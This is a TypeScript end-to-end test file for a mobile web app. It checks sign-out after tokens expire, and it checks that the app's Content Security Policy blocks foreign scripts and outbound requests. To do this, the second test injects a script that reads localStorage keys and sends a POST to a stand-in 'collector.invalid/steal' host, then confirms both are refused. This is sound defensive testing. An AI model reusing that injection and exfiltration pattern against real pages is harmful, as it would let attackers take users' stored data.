import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser } from 'playwright-core'
import { DEMO_ACCOUNTS, type StandIn } from '../server/app'
import { appUrl, newPhoneContext } from './harness'
import { layers, screens, startStandIn, startStandInAndBrowser, stopStandInAndBrowser } from './steps'

describe('session', () => {
  let standIn: StandIn
  let browser: Browser

  beforeAll(async () => {
    ;({ standIn, browser } = await startStandInAndBrowser())
  })
  afterAll(() => stopStandInAndBrowser(standIn, browser))

  it('after the back end forgot the token, the app signs out once and the next tap on "我的" asks for sign-in', async () => {
    const context = await newPhoneContext(browser, {
      token: await standIn.store.issueToken(DEMO_ACCOUNTS.customer.userId),
    })
    const page = await context.newPage()
    const relayOps: string[] = []
    page.on('websocket', (ws) =>
      ws.on('framesent', (f) => {
        const op = /"op":"(\w+)"/.exec(String(f.payload))
        if (op) relayOps.push(op[1]!)
      }),
    )
    await page.goto(appUrl('/'))
    await page.locator('[data-route="/main"] .main-bar').waitFor()
    await page.locator('.home-message').waitFor({ timeout: 10000 })
    // The start-up's last signed request is the messaging token; the unread count is read once messaging is in.
    await expect.poll(() => relayOps.includes('getConversation'), { timeout: 10000 }).toBe(true)

    // A restart: every token is gone, the app still holds its own. The signing key stays, as a real back
    // end's does, so messaging signs in again with what it holds: the first request that meets the refusal
    // is the one the tap sends.
    const { signingKey } = standIn.settings
    await standIn.close()
    standIn = await startStandIn({ signingKey })
    const toasts: string[] = []
    await page.exposeFunction('noteToast', (t: string) => toasts.push(t))
    await page.evaluate(() => {
      new MutationObserver(() => {
        for (const t of document.querySelectorAll('.van-toast__text'))
          (window as unknown as { noteToast(t: string): void }).noteToast(t.textContent ?? '')
      }).observe(document.body, { childList: true, subtree: true, characterData: true })
    })

    await page.getByRole('button', { name: '我的', exact: true }).click()
    await expect
      .poll(() => page.evaluate(() => localStorage.getItem('capacitor-storage_token') ?? ''), { timeout: 10000 })
      .toBe('')
    // Back on the home tab, without the signed-in parts.
    await expect.poll(() => page.locator('.main-bar__tab.active').getAttribute('aria-label')).toBe('首页')
    await page.waitForTimeout(500)
    await page.screenshot({ path: `${screens}/session-signed-out.png` })
    expect(await layers(page)).toEqual(['/main'])
    await page.getByRole('button', { name: '我的', exact: true }).click()
    await expect.poll(() => layers(page)).toEqual(['/main', '/login'])
    // No storm of refusals on the way.
    expect(new Set(toasts).size).toBeLessThanOrEqual(1)
    await context.close()
  })

  it('runs no script that is not one of the app’s own, and sends nothing to hosts it does not know', async () => {
    const context = await newPhoneContext(browser)
    const page = await context.newPage()
    await page.goto(appUrl('/'))
    await page.locator('[data-route="/main"] .main-bar').waitFor()
    const outcome = await page.evaluate(async () => {
      const violations: string[] = []
      // Listening starts before the two attempts, or their violations would be missed.
      document.addEventListener('securitypolicyviolation', (e) => violations.push(e.violatedDirective))
      const injected = document.createElement('script')
      injected.textContent = 'window.__stolen = Object.keys(localStorage)'
      document.head.appendChild(injected)
      // Names under .invalid never resolve, so the request would fail even without a policy; the
      // connect-src violation shows that the policy refused it.
      const sent = await fetch('https://collector.invalid/steal', { method: 'POST', body: 'x' }).then(
        () => 'sent',
        () => 'blocked',
      )
      // Violation events are delivered asynchronously, so they get a moment to arrive before the
      // list is returned.
      await new Promise((r) => setTimeout(r, 100))
      return { ran: '__stolen' in window, sent, violations }
    })
    expect(outcome.ran).toBe(false)
    expect(outcome.sent).toBe('blocked')
    // arrayContaining accepts any order and further entries, so other violations do not fail the
    // test.
    expect(outcome.violations).toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']))
    await context.close()
  })
})
